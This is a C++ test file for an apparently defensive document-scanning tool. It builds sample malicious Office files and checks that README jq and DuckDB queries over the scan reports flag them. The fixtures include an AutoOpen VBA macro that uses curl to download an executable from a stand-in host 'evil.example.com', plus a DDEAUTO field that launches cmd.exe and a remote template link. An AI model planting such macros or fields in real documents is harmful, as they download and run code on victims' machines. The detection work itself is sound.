// The README's queries over JSON reports, run as written: "which files would
// run code on open" and "every URL", over the reports of a few built
// documents (an auto-run macro, a package with a DDEAUTO field and remote
// links, a clean file) and one rule, with jq and, where npm's library is
// found, DuckDB. The query strings are the README's:
// the test fails when the README's text and these drift apart.
#include <sys/wait.h>

#include <cstdio>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "support/cfb_builder.h"
#include "support/run_tool.h"
#include "support/zip_writer.h"

namespace {

namespace fs = std::filesystem;

// As the README gives them (the file name reports.jsonl included).
const char kRunsOnOpen[] =
    R"(jq -r 'select((.summary.auto_run and .summary.code_execution) or any(.indicators[]?; .keyword == "DDEAUTO")) | .input.path' reports.jsonl)";
const char kEveryUrl[] =
    R"(jq -r '.input.path as $f | .indicators[]? | select(.type == "url") | [$f, .value] | @tsv' reports.jsonl)";
const char kEveryRule[] =
    R"(jq -r '.input.path as $f | .indicators[]? | select(.type == "rule") | [$f, .value, .module] | @tsv' reports.jsonl)";
const char kRunsOnOpenSql[] =
    R"(SELECT DISTINCT path FROM (SELECT input.path AS path, summary, unnest(indicators) AS i FROM read_json_auto('reports.jsonl', format = 'newline_delimited', sample_size = -1)) WHERE (summary.auto_run AND summary.code_execution) OR i.keyword = 'DDEAUTO' ORDER BY path;)";
const char kEveryUrlSql[] =
    R"(SELECT path, i.value FROM (SELECT input.path AS path, unnest(indicators) AS i FROM read_json_auto('reports.jsonl', format = 'newline_delimited', sample_size = -1)) WHERE i.type = 'url' ORDER BY path, i.value;)";

// A Word file whose AutoOpen runs a download through the shell.
std::vector<uint8_t> AutoRunDocument() {
    using namespace cfbfix;
    const std::string source =
        "Attribute VB_Name = \"Module1\"\r\n"
        "Sub AutoOpen()\r\n"
        "    Shell \"cmd /c curl -o %TEMP%\\p.exe https://evil.example.com/p.exe\"\r\n"
        "End Sub\r\n";
    const std::vector<uint8_t> dir = DirStream({{"Module1", u"Module1", 0, false}});
    Plan plan;
    plan.Entries = {Root(), Storage(u"VBA"), Stream(u"dir", Container(std::string(dir.begin(), dir.end()))),
                    Stream(u"Module1", Container(source))};
    ChainSiblings(plan, 0, {1});
    ChainSiblings(plan, 1, {2, 3});
    return Build(plan).Bytes;
}

// A package with a DDEAUTO field, a remote template and a frame loaded from
// a share (a file, not a URL).
std::vector<uint8_t> DdePackage() {
    const std::string rels =
        R"(<Relationships>)"
        R"(<Relationship Id="rId1" Type="x/attachedTemplate" Target="https://t.example/a.dotm" TargetMode="External"/>)"
        R"(<Relationship Id="rId2" Type="x/frame" Target="\\10.0.0.7\share\f.html" TargetMode="External"/>)"
        R"(</Relationships>)";
    const std::string doc =
        R"(<w:document xmlns:w="w"><w:fldSimple w:instr="DDEAUTO c:\\windows\\system32\\cmd.exe &quot;/k calc&quot;"/></w:document>)";
    return zipfix::Write({{"[Content_Types].xml", zipfix::Bytes("<Types/>"), 8},
                          {"word/_rels/settings.xml.rels", zipfix::Bytes(rels), 8},
                          {"word/document.xml", zipfix::Bytes(doc), 8}})
        .Bytes;
}

std::vector<uint8_t> CleanDocument() {
    using namespace cfbfix;
    Plan plan;
    plan.Entries = {Root(), Stream(u"WordDocument", Bytes(600, 1))};
    ChainSiblings(plan, 0, {1});
    return Build(plan).Bytes;
}

// Runs `command` in `dir`; its standard output, or nullopt-like status -1.
int Shell(const std::string& dir, const std::string& command, std::string* out) {
    FILE* pipe = popen(("cd '" + dir + "' && " + command).c_str(), "r");
    if (pipe == nullptr) return -1;
    char buf[4096];
    size_t n;
    while ((n = std::fread(buf, 1, sizeof buf, pipe)) > 0) out->append(buf, n);
    const int rc = pclose(pipe);
    return WIFEXITED(rc) ? WEXITSTATUS(rc) : -1;
}

TEST(ReportQueries, TheReadmeQueriesAnswerOverBuiltReports) {
    const std::string readme = ReadFileText(std::string(TVQ_SOURCE_DIR) + "/README.md");
    for (const char* q : {kRunsOnOpen, kEveryUrl, kEveryRule, kRunsOnOpenSql, kEveryUrlSql})
        EXPECT_NE(readme.find(q), std::string::npos) << q;
    std::string ignored;
    if (Shell("/", "command -v jq >/dev/null 2>&1", &ignored) != 0) GTEST_SKIP() << "jq is not installed";

    const std::string dir = MakeTempDir();
    ASSERT_TRUE(WriteFileBytes(dir + "/runs.doc", AutoRunDocument()));
    ASSERT_TRUE(WriteFileBytes(dir + "/dde.docx", DdePackage()));
    ASSERT_TRUE(WriteFileBytes(dir + "/clean.doc", CleanDocument()));
    const std::string rule = "rule evil_host { strings: $a = \"evil.example\" condition: $a }\n";
    ASSERT_TRUE(WriteFileBytes(dir + "/host.yar", std::vector<uint8_t>(rule.begin(), rule.end())));
    // One report a line, as --batch writes them; each also on its own for
    // the schema's check.
    std::string lines;
    fs::create_directory(dir + "/each");
    for (const char* file : {"runs.doc", "dde.docx", "clean.doc"}) {
        const ToolRun run = RunTool({"--json", "--rules", "host.yar", "--output-dir", dir, file, "info"}, dir);
        ASSERT_EQ(run.Status, 0) << file << "\n" << run.Output;
        lines += run.Output;
        WriteFileBytes(dir + "/each/" + file + ".json", std::vector<uint8_t>(run.Output.begin(), run.Output.end()));
    }
    ASSERT_TRUE(WriteFileBytes(dir + "/reports.jsonl", std::vector<uint8_t>(lines.begin(), lines.end())));
    std::string checked;
    const int valid = Shell(dir, "python3 '" + std::string(TVQ_SOURCE_DIR) + "/tests/support/validate_report.py' '" +
                                     TVQ_SOURCE_DIR + "/docs/report.schema.json' each 2>&1", &checked);
    if (valid != 77 && valid != 127) {
        EXPECT_EQ(valid, 0) << checked;
    }

    struct Query {
        const char* Command;
        const char* Answer;
    };
    const Query queries[] = {
        {kRunsOnOpen, "runs.doc\ndde.docx\n"},
        // The frame's share path is a file, and the URL inside the macro's
        // string is the one URL of runs.doc.
        {kEveryUrl, "runs.doc\thttps://evil.example.com/p.exe\ndde.docx\thttps://t.example/a.dotm\n"},
        // The file holds the source compressed: only the source matches.
        {kEveryRule, "runs.doc\thost:evil_host\tvba source\n"},
        // A bare compound file is named as a container too.
        {"jq -r .container reports.jsonl", "compound file\nOOXML package\ncompound file\n"},
    };
    for (const Query& q : queries) {
        SCOPED_TRACE(q.Command);
        std::string out;
        EXPECT_EQ(Shell(dir, q.Command, &out), 0);
        EXPECT_EQ(out, q.Answer);
    }
    // The SQL, where npm's DuckDB library can be found (NODE_PATH).
    const std::string tool = "node '" + std::string(TVQ_SOURCE_DIR) + "/tools/duckdb_query.js' ";
    if (Shell(dir, "node -e \"require('@duckdb/node-api')\" >/dev/null 2>&1", &ignored) == 0) {
        const Query sql[] = {
            {kRunsOnOpenSql, "dde.docx\nruns.doc\n"},
            {kEveryUrlSql, "dde.docx\thttps://t.example/a.dotm\nruns.doc\thttps://evil.example.com/p.exe\n"},
        };
        for (const Query& q : sql) {
            SCOPED_TRACE(q.Command);
            std::string out;
            const std::string quoted = std::string(q.Command);
            // The statement goes in single quotes: each of its own becomes '\''.
            std::string arg = "'";
            for (const char ch : quoted) arg += ch == '\'' ? std::string("'\\''") : std::string(1, ch);
            arg += "'";
            EXPECT_EQ(Shell(dir, tool + arg + " 2>&1", &out), 0) << out;
            EXPECT_EQ(out, q.Answer);
        }
    }
    fs::remove_all(dir);
}

}  // namespace
